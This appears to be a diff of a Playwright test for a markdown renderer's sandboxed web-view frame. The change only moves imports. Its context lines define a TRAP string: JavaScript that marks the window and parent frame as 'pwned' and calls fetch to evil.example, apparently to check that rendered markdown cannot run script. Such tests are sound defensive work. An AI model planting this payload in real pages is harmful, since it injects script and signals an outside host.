@@ -7,7 +7,8 @@
  */
 import { expect, test, type Frame, type Page } from '@playwright/test';
 import { renderMarkdownToHtml } from '../../src/ui/markdown/renderMarkdownToHtml';
-import { generateWebViewHTML, MARKDOWN_FRAME_SANDBOX, withFrameBridge } from '../../src/ui/markdown/webViewPage';
+import { MARKDOWN_FRAME_SANDBOX, withFrameBridge } from '../../src/ui/markdown/webViewFrame';
+import { generateWebViewHTML } from '../../src/ui/markdown/webViewPage';
 
 const HOST_URL = 'http://localhost:4510/__markdown-hostile/host.html';
 const TRAP = 'window.__pwned=1;try{parent.__pwned=1}catch(e){};fetch("http://evil.example/ran")';
